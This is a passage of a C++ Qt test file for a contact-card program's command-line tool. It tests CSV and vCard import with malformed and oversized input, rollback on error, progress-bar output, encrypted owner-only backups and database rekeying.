        << QList<QStringList>{{"Zo\u00eb O'Brien", N, "1 Caf\u00e9 Street\nDublin D02\nIreland",
                               "+353 1 555 0101", "zoe@example.ie", "Female"},
                              {"Bj\u00f6rn \u00c4ngstr\u00f6m", N, N, "+46 70 123", N, "Male"},
                              {"Sam Roe", N, N, N, N, N}}
        << QStringList{"1 sex value spelt another way", "1 sex value was neither male nor female",
                       "Notes (1 card)"};
}

// The format follows from the fixture's ending: .csv is read as CSV and anything else as vCard.
// The folder starts with an account and no cards, so the stored cards are exactly what the fixture
// gave.
void TestCli::importsWhatAddressBooksWrite()
{
    QFETCH(QString, fixture);
    QFETCH(QStringList, options);
    QFETCH(QList<QStringList>, cards);
    QFETCH(QStringList, says);
    TestProgram program;
    program.addAccount(User, UserPassword);
    const QString format = fixture.endsWith(".csv") ? "csv" : "vcard";
    const CliResult result = RunCli(
        program.folder(),
        QStringList{"import", "--format", format, FixturePath(fixture)} + options + signIn(), password());
    QVERIFY2(result.code == 0, result.err);
    qInfo().noquote() << result.out; // what the user reads
    for (const QString& sentence : says)
        QVERIFY2(result.out.contains(sentence.toUtf8()), result.out);
    std::vector<Row> expected;
    for (const QStringList& card : cards) {
        Row row;
        for (const QString& field : card)
            row.push_back(field == "<null>" ? Null : Value(field));
        row.push_back(Value(User));
        expected.push_back(row);
    }
    compareCards(StoredCards(program.folder()), expected, User);
}

// The file holds the 24 stored cards and two new ones that are identical to each other. It is
// imported first as a dry run and then for real, and both runs must come to the same counts: 2 to
// add, 24 to skip.
void TestCli::importSkipsStoredCardsAndDryRunAddsNothing()
{
    const std::vector<Row> rows = awkwardCards();
    TestProgram program;
    fillFolder(program, rows);
    const QString file = program.filePath(QStringLiteral("cards.csv"));
    QCOMPARE(RunCli(program.folder(), QStringList{"export", "--format", "csv", "--output", file} + signIn(),
                    password())
                 .code,
             0);
    // A new card in the file, twice: both are added (only a card stored before the import is skipped, not
    // one the import has just added).
    QByteArray csv = ReadAll(file);
    // An empty field without quotes is Null and a quoted one is the empty text. Each line
    // therefore gives a name, the age 7, a Null address, phone and e-mail, the empty text as sex,
    // and a Null who.
    csv += "New Person,7,,,,\"\",\r\nNew Person,7,,,,\"\",\r\n";
    WriteAll(file, csv);

    CliResult result = RunCli(
        program.folder(), QStringList{"import", "--format", "csv", "--dry-run", file} + signIn(), password());
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(result.out.contains(QByteArray("Would add 2 cards and skip ") + QByteArray::number(rows.size())),
             result.out);
    // The dry run announced two cards, yet the table must still hold the 24 it had before.
    QCOMPARE(StoredCardCount(program.folder()), qint64(rows.size()));

    result = RunCli(program.folder(), QStringList{"import", "--format", "csv", file} + signIn(), password());
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(
        result.out.contains(QByteArray("Added 2 cards as ann's; skipped ") + QByteArray::number(rows.size())),
        result.out);
    const std::vector<Card> stored = StoredCards(program.folder());
    // 24 stored cards and 2 new ones make 26. The new ones come last in the table's order, which
    // is why the checks below look at the last two places.
    QCOMPARE(stored.size(), rows.size() + 2);
    QCOMPARE(show(stored[stored.size() - 2].fields[CardField::Name]), QStringLiteral("\"New Person\""));
    QCOMPARE(show(stored.back().fields[CardField::Name]), QStringLiteral("\"New Person\""));
    QCOMPARE(show(stored.back().fields[CardField::Address]), QStringLiteral("Null"));
    QCOMPARE(show(stored.back().fields[CardField::Sex]), QStringLiteral("\"\""));
}

void TestCli::badInputAddsNothing_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<int>("hugeLine"); // MiB of one line appended
    QTest::addColumn<QString>("says");
    const QByteArray header = "name,age,address,phone,email,sex,who\r\n";
    const QByteArray card = "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Ann\r\nEND:VCARD\r\n";
    QTest::newRow("vcard cut short") << "vcard" << card + "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Bo\r\nTEL:55" << 0
                                     << "line 5: the file ends inside the card";
    QTest::newRow("vcard, malformed line")
        << "vcard" << card + "BEGIN:VCARD\r\nno colon here\r\nEND:VCARD\r\n"
        << 0 << "line 6: this is not a vCard line";
    // The length is given because the text holds NUL bytes: without it, QByteArray would stop at
    // the first of them and the row would test no more than the 8 bytes before.
    QTest::newRow("vcard, binary garbage")
        << "vcard" << QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR\xff\xfe", 18) << 0 << "line 1:";
    QTest::newRow("vcard, text but not a vCard")
        << "vcard" << QByteArray("hello: world\n") << 0 << "line 1: BEGIN:VCARD was expected";
    QTest::newRow("vcard, unknown charset")
        << "vcard" << card + "BEGIN:VCARD\r\nFN;CHARSET=x-nothing:A\r\nEND:VCARD\r\n"
        << 0 << "line 6:";
    QTest::newRow("vcard, empty") << "vcard" << QByteArray() << 0 << "holds no vCard";
    QTest::newRow("vcard, 100 MB line")
        << "vcard" << card + "BEGIN:VCARD\r\nFN:" << 100 << "line 6: the line is longer";
    QTest::newRow("csv, no header") << "csv" << QByteArray("Ann,1,x,y,z,Male,ann\r\n") << 0
                                    << "line 1: \"ann\" is not a column name";
    // The message quotes "vorname" alone and not "vorname;nachname", so the semicolon must have
    // been taken as the separator before the column names were looked up.
    QTest::newRow("csv, header of no known column")
        << "csv" << QByteArray("Vorname;Nachname\r\nAnn;Lee\r\n") << 0
        << "line 1: \"vorname\" is not a column name: the first line must be a header that names some of "
           "these columns (in any order): name, age, address, phone, email, sex, who, display name";
    QTest::newRow("csv, not UTF-8 names --encoding")
        << "csv" << QByteArray("First Name,Last Name\r\nZo\xeb,Lee\r\n") << 0
        << "line 2: the line is not UTF-8 text: if the file is in another character set, name it with "
           "--encoding (such as --encoding windows-1252)";
    QTest::newRow("vcard, damaged base64")
        << "vcard" << card + "BEGIN:VCARD\r\nVERSION:3.0\r\nFN;ENCODING=b:QW5u*\r\nEND:VCARD\r\n"
        << 0 << "line 7: the value is not valid base64";
    QTest::newRow("vcard, control characters quoted visibly")
        << "vcard" << card + "BEGIN:VCARD\r\n\x1b[2J\x1b[31mred\r\nEND:VCARD\r\n"
        << 0 << "line 6: this is not a vCard line (NAME:value): \"\\x1B[2J\\x1B[31mred\"";
    QTest::newRow("csv, empty") << "csv" << QByteArray() << 0 << "the file is empty";
    QTest::newRow("csv, short record") << "csv" << header + "Ann,1,x,y,z,Male,ann\r\nBo,2\r\n"
                                       << 0 << "line 3: the record has 2 fields, the header 7";
    // A line of 1,048,576 commas would be 1,048,577 fields. The message speaks of more than 7, the
    // header's number, and does not give the full count.
    QTest::newRow("csv, a record of a million commas")
        << "csv" << header + "Ann,1,x,y,z,Male,ann\r\n" + QByteArray(1 << 20, ',') + "\r\n"
        << 0 << "line 3: the record has more than 7 fields";
    QTest::newRow("csv, cut short in quotes") << "csv" << header + "Ann,1,x,y,z,Male,ann\r\n\"Bo,2,\"\"x\r\n"
                                              << 0 << "line 3: the file ends inside a quoted field";
    QTest::newRow("csv, stray quote") << "csv" << header + "Ann,1,x\"y,y,z,Male,ann\r\n"
                                      << 0 << "line 2: a quote inside field 3";
    QTest::newRow("csv, not UTF-8") << "csv" << header + "Ann,1,x,y,z,Male,ann\r\nB\xe9,1,x,y,z,,\r\n"
                                    << 0 << "line 3: the line is not UTF-8";
    // The literal is cut after \x7f because E is a hex digit and would be read as part of the
    // escape. The length of 12 keeps the NUL bytes at the end.
    QTest::newRow("csv, binary garbage") << "csv"
                                         << QByteArray("\x7f"
                                                       "ELF\x02\x01\x01\0\0\0\0\0",
                                                       12)
                                         << 0 << "line 1:";
    QTest::newRow("csv, 100 MB line") << "csv" << header << 100 << "line 2: the line is longer";
}

// One card is stored beforehand, so the count of 1 at the end shows two things: nothing from the
// file came in, not even the good cards before the fault, and what was there is still there.
void TestCli::badInputAddsNothing()
{
    QFETCH(QString, format);
    QFETCH(QByteArray, content);
    QFETCH(int, hugeLine);
    QFETCH(QString, says);
    TestProgram program;
    fillFolder(program, {{Value(QStringLiteral("Stored")), Null, Null, Null, Null, Null, Null}});
    const QString file = program.filePath(QStringLiteral("input"));
    WriteAll(file, content);
    if (hugeLine > 0) {
        QFile out(file);
        QVERIFY(out.open(QIODevice::Append));
        // The long line is appended a mebibyte at a time, so the test and its table do not hold
        // the 100 MiB in memory themselves.
        const QByteArray mib(1 << 20, 'a');
        for (int i = 0; i < hugeLine; ++i)
            QVERIFY(out.write(mib) == mib.size());
    }
    const CliResult result =
        RunCli(program.folder(), QStringList{"import", "--format", format, file} + signIn(), password());
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
    QVERIFY2(result.err.contains("Nothing was added"), result.err);
    // The message may quote text from the file, but no raw escape character or carriage return may
    // reach the terminal, where it could move the cursor or change colours.
    QVERIFY2(!result.err.contains('\x1b') && !result.err.contains('\r'), result.err);
    QCOMPARE(StoredCardCount(program.folder()), qint64(1));
}

// The last option must be the name of the character set, because the test builds its encoder from
// it. A row without options is written as UTF-8.
void TestCli::importAddsCardsWhileTheFileIsRead_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<QStringList>("options");
    QTest::addColumn<QString>("name");
    QTest::newRow("csv") << "csv" << QStringList() << "Person";
    QTest::newRow("vcard") << "vcard" << QStringList() << "Person";
    QTest::newRow("csv in windows-1252") << "csv" << QStringList{"--encoding", "windows-1252"}
                                         << QString::fromUtf8("J\u00F6rg \u00C5str\u00F6m");
    // Two bytes a character: the pipe's pieces cut characters in two, which the decoding joins again.
    QTest::newRow("csv in Shift_JIS")
        << "csv" << QStringList{"--encoding", "shift_jis"} << QString::fromUtf8("\u5C71\u7530 \u592A\u90CE");
}

// The import stores each card as it is read rather than the whole file's first: fed through a pipe, it
// has written cards into the database while the rest of the file is still to come (the write-ahead log
// grows once SQLite's page cache, 2 MB by default, is full of new pages: the first half holds more).
// Holding every card of the file in memory, it would wait for the pipe's end before the first.
void TestCli::importAddsCardsWhileTheFileIsRead()
{
    QFETCH(QString, format);
    QFETCH(QStringList, options);
    QFETCH(QString, name);
    // A CSV line here has about 61 bytes, so one half is some 6 MB: far more than a pipe holds,
    // and enough new pages to overflow the page cache of 2 MB. With a much smaller number the log
    // could stay empty even though the import works as it should.
    constexpr int Half = 100000;
    TestProgram program;
    fillFolder(program, {});
    std::optional<QStringEncoder> encoder;
    if (!options.isEmpty())
        encoder.emplace(options.last().toLatin1().constData());
    // The name is encoded once, and the space and number are then added as ASCII. That is right in
    // windows-1252 and in Shift_JIS, since both write these characters as the same single bytes.
    const QByteArray encodedName = encoder ? QByteArray(encoder->encode(name)) : name.toUtf8();
    const auto cards = [&](int from, int to) {
        QByteArray text;
        for (int i = from; i < to; ++i) {
            const QByteArray cardName = encodedName + ' ' + QByteArray::number(i);
            if (format == QLatin1String("csv"))
                text += cardName + ",30,1 Main Street,555-0100,p@example.org,Female\r\n";
            else
                text += "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:" + cardName + "\r\nN:" + cardName +
                        ";;;;\r\nTEL:555-0100\r\nEND:VCARD\r\n";
        }
        return text;
    };
    const QString pipe = program.filePath(QStringLiteral("cards.pipe"));
    // A named pipe lets the test hold back the second half. With an ordinary file, the import
    // could read to the end before the test looked at the log.
    QCOMPARE(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    // Opened for reading as well, so that the opening does not wait for the import; without blocking, so
    // that the writing gives up when the import has stopped reading.
    const int fd = ::open(QFile::encodeName(pipe).constData(), O_RDWR | O_NONBLOCK | O_CLOEXEC);
    QVERIFY(fd >= 0);
    QProcess run;
    run.start(CliProgram(), QStringList{"import", "--format", format} + options + QStringList{pipe} +
                                signIn() + QStringList{"--folder", program.folder()});
    QVERIFY(run.waitForStarted());
    run.write(password());
    // Written now: the test waits without an event loop while the import runs.
    run.waitForBytesWritten();
    // Closing the channel ends the import's standard input after the password. The cards come by
    // the pipe, not by this channel.
    run.closeWriteChannel();
    std::atomic<bool> running{true};
    // The test's own descriptor can also read, so writing does not fail with a broken pipe once
    // the import is gone: the pipe just fills up and gives EAGAIN. The flag is then the way out of
    // the loop, and the 50 ms limit on poll makes sure that it is looked at again. A write may
    // take part of the bytes, so done moves on by n.
    const auto writeAll = [fd, &running](const QByteArray& bytes) {
        for (qsizetype done = 0; done < bytes.size() && running;) {
            const ssize_t n = ::write(fd, bytes.constData() + done, std::size_t(bytes.size() - done));
            if (n > 0) {
                done += n;
            } else if (n < 0 && errno == EAGAIN) {
                pollfd out{fd, POLLOUT, 0};
                ::poll(&out, 1, 50);
            } else {
                return false;
            }
        }
        return bool(running);
    };
    // The pipe holds little: the first half goes in while the import reads it.
    std::atomic<bool> firstHalf{false};
    // The writing needs a thread of its own because it stalls whenever the pipe is full, while
    // this thread has to watch the log. Both flags are atomic because the two threads share them.
    // No check that can return may stand between here and join(): destroying a std::thread that is
    // still joinable ends the whole program.
    std::thread writer([&] {
        firstHalf = writeAll(
            (format == QLatin1String("csv") ? "name,age,address,phone,email,sex\r\n" : QByteArray()) +
            cards(0, Half));
    });
    const QString wal = program.databasePath() + QStringLiteral("-wal");
    QElapsedTimer waited;
    waited.start();
    // The loop ends at the first bytes in the log, when the import stops, or after a minute. A new
    // QFileInfo is made each time round because one object may keep the size it saw first.
    while (QFileInfo(wal).size() == 0 && run.state() == QProcess::Running && waited.elapsed() < 60000)
        QThread::msleep(20);
    // The size is noted before any of the second half is written. This is the proof the test is
    // after: whatever is in the log now was written while the file was still incomplete.
    const qint64 logged = QFileInfo(wal).size();
    // An import that has ended reads no more, so the writer is told to give up instead of waiting
    // at a full pipe.
    if (run.state() != QProcess::Running)
        running = false;
    // Stopped while the import waits for the first half's end (as it does when it holds the whole file
    // before adding): the rest follows, so that it ends.
    while (run.state() == QProcess::Running && !firstHalf && waited.elapsed() < 120000)
        QThread::msleep(20);
    // This is reached without the first half written if the import stopped or the time ran out.
    // Clearing the flag lets the writer leave its loop, or join() would wait for ever.
    if (!firstHalf)
        running = false;
    // The thread must be finished before this one writes to the same pipe, or the two halves could
    // mix.
    writer.join();
    // The second half is written from this thread, with the import reading along. The descriptor
    // is closed right after it: the import sees the end of the file only once no writer is left,
    // so waiting for it with the pipe still open would run into the time limit.
    const bool rest = writeAll(cards(Half, 2 * Half));
    ::close(fd);
    QVERIFY(run.waitForFinished(120000));
    QVERIFY(firstHalf && rest);
    // This comes after the pipe's checks and before the exit code, and it adds the import's own
    // error text, so a failed run shows its reason here.
    QVERIFY2(logged > 0, qPrintable(QStringLiteral("nothing in the write-ahead log before the file's end; %1")
                                        .arg(QString::fromUtf8(run.readAllStandardError()))));
    QCOMPARE(run.exitCode(), 0);
    QCOMPARE(run.readAllStandardOutput(), QByteArray("Added ") + QByteArray::number(2 * Half) +
                                              " cards as ann's; skipped 0 identical to stored ones.\n");
    const std::vector<Card> stored = StoredCards(program.folder());
    // 200000 cards must be stored, and the last one is number 199999. Its name has been through
    // the character set and the cuts between the pipe's pieces, so it also shows that the decoding
    // kept its place to the end.
    QCOMPARE(stored.size(), std::size_t(2 * Half));
    QCOMPARE(show(stored.back().fields[CardField::Name]),
             show(utf8(Value(name + QStringLiteral(" %1").arg(2 * Half - 1)))));
}

void TestCli::fileBadFarOnAddsNothing_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<QStringList>("options");
    QTest::addColumn<QByteArray>("good"); // a card, written many times before the fault
    QTest::addColumn<QByteArray>("bad");
    QTest::addColumn<QString>("says");
    const QByteArray vcard = "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Ann\r\nEND:VCARD\r\n";
    QTest::newRow("vcard") << "vcard" << QStringList() << vcard << QByteArray("BEGIN:VCARD\r\nFN:Bo\r\n")
                           << "line 120001: the file ends inside the card";
    QTest::newRow("csv") << "csv" << QStringList() << QByteArray("Ann,1,x,y,z,Male\r\n")
                         << QByteArray("Bo,2\r\n") << "line 30002: the record has 2 fields, the header 6";
    // Past the first megabyte, which is decoded (and added) before the rest is read.
    QTest::newRow("csv, not text in its character set")
        << "csv" << QStringList{"--encoding", "shift_jis"}
        << QByteArray("Ann Example Person,1,1 Main Street,555-0100,ann@example.org,Male\r\n")
        << QByteArray("\x81 is no character,1,x,y,z,Male\r\n")
        << "is not text in the character set shift_jis.";
    QTest::newRow("vdir, the last file") << "vdir" << QStringList() << vcard << QByteArray("END:VCARD\r\n")
                                         << "line 1: BEGIN:VCARD was expected";
}

// A file that turns out bad after many cards have gone into the transaction adds none of them.
void TestCli::fileBadFarOnAddsNothing()
{
    QFETCH(QString, format);
    QFETCH(QStringList, options);
    QFETCH(QByteArray, good);
    QFETCH(QByteArray, bad);
    QFETCH(QString, says);
    TestProgram program;
    fillFolder(program, {{Value(QStringLiteral("Stored")), Null, Null, Null, Null, Null, Null}});
    const QString file = program.filePath(QStringLiteral("input"));
    if (format == QLatin1String("vdir")) {
        QVERIFY(QDir().mkpath(file));
        // The numbers are padded to five digits, so the order of the names is the order of the
        // numbers. The files run from 00000 to 02999 and 99999 sorts after them, so the bad one is
        // read when 3000 good cards have gone before.
        for (int i = 0; i < 3000; ++i)
            WriteAll(QDir(file).filePath(QStringLiteral("%1.vcf").arg(i, 5, 10, QLatin1Char('0'))), good);
        WriteAll(QDir(file).filePath(QStringLiteral("99999.vcf")), bad);
    } else {
        QByteArray text = format == QLatin1String("csv") ? "name,age,address,phone,email,sex\r\n" : "";
        for (int i = 0; i < 30000; ++i)
            text += good;
        text += bad;
        WriteAll(file, text);
    }
    const CliResult result = RunCli(
        program.folder(), QStringList{"import", "--format", format} + options + QStringList{file} + signIn(),
        password());
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
    // The one card left is the one stored before the import, so the thousands added ahead of the
    // fault were taken back with the transaction.
    QCOMPARE(StoredCardCount(program.folder()), qint64(1));
}

void TestCli::importSaysWhyTheFileCannotBeRead_data()
{
    QTest::addColumn<QString>("format");
    QTest::addColumn<QString>("name"); // in the test's folder
    QTest::addColumn<QString>("says");
    QTest::newRow("missing file") << "vcard"
                                  << "no-such.vcf"
                                  << "no-such.vcf does not exist.";
    QTest::newRow("a folder as the file") << "csv"
                                          << "folder"
                                          << "folder is a folder, not a file";
    QTest::newRow("a file as the vdir") << "vdir"
                                        << "file.vcf"
                                        << "file.vcf is not a folder";
    QTest::newRow("an empty vdir") << "vdir"
                                   << "folder"
                                   << "the folder holds no .vcf file";
}

// The test makes an empty folder and a file with one good card, and each row names one of them, or
// a name that does not exist, under a format that cannot use it. The faults lie in the path, not
// in the contents.
void TestCli::importSaysWhyTheFileCannotBeRead()
{
    QFETCH(QString, format);
    QFETCH(QString, name);
    QFETCH(QString, says);
    TestProgram program;
    program.addAccount(User, UserPassword);
    const QString io = program.filePath(QStringLiteral("io"));
    QVERIFY(QDir().mkpath(io + QStringLiteral("/folder")));
    WriteAll(io + QStringLiteral("/file.vcf"), "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:A\r\nEND:VCARD\r\n");
    const CliResult result = RunCli(
        program.folder(), QStringList{"import", "--format", format, io + '/' + name} + signIn(), password());
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
    // "Unknown error" is what Qt's errorString() gives when no error has been set. Finding it
    // would mean that the message was built from a device that had nothing to report.
    QVERIFY2(!result.err.contains("Unknown error"), result.err);
}

// The import is not held back until the folder is free: it ends at once with code 1 and asks to be
// run again. The same command then succeeds after the block, when the lock has gone with its
// object.
void TestCli::importWaitsForTheRunningProgram()
{
    TestProgram program;
    fillFolder(program, {});
    const QString file = program.filePath(QStringLiteral("cards.csv"));
    WriteAll(file, "name,age,address,phone,email,sex\r\nAnn,1,,,,\r\n");
    {
        FolderLock running(program.folder()); // as the running program holds it
        QVERIFY(running.tryLock());
        const CliResult result =
            RunCli(program.folder(), QStringList{"import", "--format", "csv", file} + signIn(), password());
        QCOMPARE(result.code, 1);
        QVERIFY2(result.err.contains("Vitacard is running") &&
                     result.err.contains("close it, then import again"),
                 result.err);
        // The refused import must have added nothing. The dry run below is let through although
        // the lock is still held.
        QCOMPARE(StoredCardCount(program.folder()), qint64(0));
        // Reading needs no claim.
        QCOMPARE(RunCli(program.folder(),
                        QStringList{"import", "--format", "csv", "--dry-run", file} + signIn(), password())
                     .code,
                 0);
    }
    QCOMPARE(
        RunCli(program.folder(), QStringList{"import", "--format", "csv", file} + signIn(), password()).code,
        0);
    QCOMPARE(StoredCardCount(program.folder()), qint64(1));
}

void TestCli::noProgressBarWithoutATerminal_data()
{
    QTest::addColumn<QString>("command");
    QTest::newRow("export") << "export";
    QTest::newRow("import") << "import";
}

// RunCli collects stderr instead of showing it on a terminal. The comparisons are for exact
// equality, so a single character of a progress bar would fail them.
void TestCli::noProgressBarWithoutATerminal()
{
    QFETCH(QString, command);
    TestProgram program;
    fillFolder(program, awkwardCards());
    if (command == QLatin1String("export")) {
        // Without --output the cards take up stdout, so the line with the count moves to stderr.
        // An export to a file has it the other way round: the line is on stdout and stderr stays
        // empty.
        const CliResult result =
            RunCli(program.folder(), QStringList{"export", "--format", "csv"} + signIn(), password());
        QCOMPARE(result.code, 0);
        // The data on stdout; the result line apart from it, on stderr.
        QCOMPARE(result.err, QByteArray("Exported ") + QByteArray::number(qsizetype(awkwardCards().size())) +
                                 " cards.\n");
        QVERIFY(result.out.startsWith("name,age,address,phone,email,sex,who\r\n"));
        return;
    }
    const QString file = program.filePath(QStringLiteral("cards.csv"));
    WriteAll(file, "name,age,address,phone,email,sex\r\nNew Person,7,,,,\r\n");
    const CliResult result =
        RunCli(program.folder(), QStringList{"import", "--format", "csv", file} + signIn(), password());
    QCOMPARE(result.code, 0);
    QCOMPARE(result.err, QByteArray());
    // The text also fixes the singular: "1 card", not "1 cards".
    QCOMPARE(result.out, QByteArray("Added 1 card as ann's; skipped 0 identical to stored ones.\n"));
}

void TestCli::progressBarOnATerminal()
{
    // Enough cards that the bars are drawn on the way as well as at the end.
    constexpr int Count = 5000;
    TestProgram program;
    program.addAccount(User, UserPassword);
    QByteArray csv = "name,age,address,phone,email,sex\r\n";
    // Each address holds a line break inside quotes, so the 5000 records take up 10000 lines of
    // the file. Counting lines would give the wrong number of cards.
    for (int i = 0; i < Count; ++i)
        csv += "Person " + QByteArray::number(i) + ",30,\"" + QByteArray::number(i) +
               " Road\r\nTown\",555,p@example.org,Female\r\n";
    const QString input = program.filePath(QStringLiteral("cards.csv"));
    WriteAll(input, csv);
    const QString passwordFile = program.filePath(QStringLiteral("password"));
    WriteAll(passwordFile, password());

    // vitacard-cli with its stderr on a pseudo-terminal: what the terminal shows, and the stdout apart.
    const auto onTerminal = [&](const QStringList& arguments) {
        // What the terminal received is returned in the place of err, so the checks below can
        // treat it like the stderr of an ordinary run. The password comes from a file whose path
        // goes to the script.
        const TerminalRun run = RunTerminalScript(QStringLiteral("run_on_terminal.py"),
                                                  QStringList{passwordFile, CliProgram()} + arguments +
                                                      signIn() + QStringList{"--folder", program.folder()},
                                                  120000);
        return CliResult{run.code, run.out, run.terminal};
    };
    // A bar drawn over itself ("\r"), and wiped when the work is done: what stays on the screen, as a
    // terminal shows it, holds no bar.
    const auto bars = [](const QByteArray& terminal, const QByteArray& label) {
        // Counting the carriage return together with the label finds each drawing of a bar in the
        // raw bytes, including those that were wiped later.
        return terminal.count("\r" + label + " [");
    };
    // The raw bytes keep bars that have been wiped, so this looks at the lines that remain on the
    // screen once the control characters have been carried out. A line counts as a bar if it has
    // both "] " and a percent sign.
    const auto barLeft = [](const QByteArray& terminal) {
        for (const QString& line : TerminalScreen(terminal))
            if (line.contains("] ") && line.contains('%'))
                return true;
        return false;
    };

    CliResult result = onTerminal({"import", "--format", "csv", input});
    QVERIFY2(result.code == 0, result.err);
    QCOMPARE(result.out, QByteArray("Added ") + QByteArray::number(Count) +
                             " cards as ann's; skipped 0 identical to stored ones.\n");
    // One bar: the cards are added as the file is read, so it counts the file's bytes.
    QVERIFY2(bars(result.err, "Adding") >= 1 && result.err.contains(" bytes"), result.err);
    QVERIFY2(!barLeft(result.err), result.err);
    QCOMPARE(StoredCardCount(program.folder()), qint64(Count));

    result = onTerminal({"export", "--format", "csv"});
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(bars(result.err, "Exporting") >= 1 && !barLeft(result.err), result.err);
    // The data goes to the standard output whole, and nothing of the bar with it.
    QVERIFY(result.out.startsWith("name,age,address,phone,email,sex,who\r\nPerson 0,30,\"0 Road\r\nTown\""));
    // The header ends in CR LF as well, so the first card is counted too and the result is 5000,
    // not 4999. The break inside an address is followed by "Town" and adds nothing.
    QCOMPARE(result.out.count("\r\nPerson "), qsizetype(Count));
    QVERIFY(!result.out.contains("Exporting"));
}

// The backup is checked from outside, by its mode, its first bytes and its neighbours, and then
// put to use: it becomes the database of a second folder, which must open it and pass check.
void TestCli::backupIsEncryptedCheckedAndPrivate()
{
    const std::vector<Row> rows = awkwardCards();
    TestProgram program;
    fillFolder(program, rows);
    QTemporaryDir elsewhere;
    const QString dest = QDir(elsewhere.path()).filePath(QStringLiteral("copy.db"));
    const CliResult result =
        RunCli(program.folder(), {QStringLiteral("backup"), QStringLiteral("--same-key"), dest});
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(result.out.contains(QByteArray("Backed up ") + QByteArray::number(rows.size()) +
                                 " cards and 1 account"),
             result.out);
    QCOMPARE(QFile::permissions(dest), ownerOnly());
    // An unencrypted SQLite database starts with this text. Its absence shows that the copy was
    // not written in the clear.
    QVERIFY(!ReadAll(dest).startsWith("SQLite format 3"));
    // Hidden files are listed as well, so a temporary file left beside the copy would show up
    // here.
    QCOMPARE(QDir(elsewhere.path()).entryList(QDir::Files | QDir::Hidden), QStringList{"copy.db"});

    // The copy is a program folder's database as it stands: it opens with the same key and settings.
    TestProgram restored(false);
    // QFile::copy does not replace a file, so the second folder must not have a database of its
    // own yet.
    QVERIFY(QFile::copy(dest, restored.databasePath()));
    // No account is passed, so each card's who is compared with its own row: a backup keeps it,
    // unlike an import.
    compareCards(StoredCards(restored.folder()), rows);
    const CliResult check = RunCli(restored.folder(), {QStringLiteral("check")});
    QVERIFY2(check.code == 0 && check.out.contains("Integrity: ok"), check.out + check.err);
}

// Three runs in a row: without --force an existing file stays, with --force it is replaced, and
// the program's own database is refused even with --force, as the copy would overwrite its own
// source.
void TestCli::backupRefusesToOverwrite()
{
    TestProgram program;
    fillFolder(program, awkwardCards());
    QTemporaryDir elsewhere;
    const QString dest = QDir(elsewhere.path()).filePath(QStringLiteral("copy.db"));
    WriteAll(dest, "something precious");
    CliResult result = RunCli(program.folder(), {QStringLiteral("backup"), dest});
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains("exists already") && result.err.contains("--force"), result.err);
    QCOMPARE(ReadAll(dest), QByteArray("something precious"));

    result = RunCli(program.folder(),
                    {QStringLiteral("backup"), program.databasePath(), QStringLiteral("--force")});
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains("is the database itself"), result.err);
    QCOMPARE(StoredCardCount(program.folder()), qint64(awkwardCards().size()));

    result = RunCli(program.folder(), {QStringLiteral("backup"), dest, QStringLiteral("--force"),
                                       QStringLiteral("--same-key")});
    QVERIFY2(result.code == 0, result.err);
    QVERIFY(!ReadAll(dest).startsWith("something"));
    // The file was there before with the mode WriteAll gave it. After the forced backup it must
    // have owner-only rights, just like a backup to a new name.
    QCOMPARE(QFile::permissions(dest), ownerOnly());
}

// The database and the setting have to change together: if one were new and the other old, the
// program could not open its own folder. The checks therefore read the new key from the settings
// and then use the folder as a whole.
void TestCli::rekeyChangesDatabaseAndSetting()
{
    const std::vector<Row> rows = awkwardCards();
    TestProgram program;
    fillFolder(program, rows);
    const CliResult result = RunCli(program.folder(), {QStringLiteral("rekey")});
    QVERIFY2(result.code == 0, result.err);
    const QString key = ReadDatabasePassword(program.folder());
    QCOMPARE(key.size(), 64); // 32 random bytes in hex
    QVERIFY(key != TestProgram::Password);
    // The new key is stored in the settings but must not be shown in either stream, where a
    // terminal or a log would keep it.
    QVERIFY(!result.out.contains(key.toUtf8()) && !result.err.contains(key.toUtf8()));
    QCOMPARE(QFile::permissions(program.filePath(SettingsFileName)), ownerOnly());
    compareCards(StoredCards(program.folder()), rows);
    // The old key must no longer open the file. Without this, a rekey that changed nothing but the
    // setting would be harder to tell from a real one.
    QVERIFY_THROWS_EXCEPTION(std::exception, Connection::open(program.databasePath(), TestProgram::Password));
    // Nothing of the change is left beside the database.
    QStringList files = QDir(program.folder()).entryList(QDir::Files | QDir::Hidden);
    files.sort();
    // The brackets round the list are needed because its commas would otherwise split it into
    // further arguments of the macro. Hidden files are included, so a leftover copy or log beside
    // the database would fail the comparison.
    QCOMPARE(files, (QStringList{"img100.gif", "vitacard.db", "vitacard.ini"}));
    // The account still signs in.
    QCOMPARE(RunCli(program.folder(), QStringList{"export", "--format", "csv"} + signIn(), password()).code,
             0);
}

void TestCli::rekeyTakesTheKeyFromStdin()
{
    TestProgram program;
    fillFolder(program, awkwardCards());
    // The file has what a careless rewrite would lose: a comment, a password in another section,
    // spaces round the equals sign, CR LF line ends and a setting after the key.
    WriteAll(program.filePath(SettingsFileName),
             "; kept\r\n[other]\r\npassword=not this\r\n[database]\r\npassword = " +
                 TestProgram::Password.toUtf8() + "\r\nafter=1\r\n");
    CliResult result = RunCli(
        program.folder(), {QStringLiteral("rekey"), QStringLiteral("--new-key-from-stdin")}, " spaced \n");
    // A key with spaces at its ends is refused. The setting above is read without the spaces round
    // the equals sign, so such a key would not come back from the file as it was typed. The old
    // key must still be in place after the refusal.
    QCOMPARE(result.code, 1);
    QCOMPARE(ReadDatabasePassword(program.folder()), TestProgram::Password);

    result = RunCli(program.folder(), {QStringLiteral("rekey"), QStringLiteral("--new-key-from-stdin")},
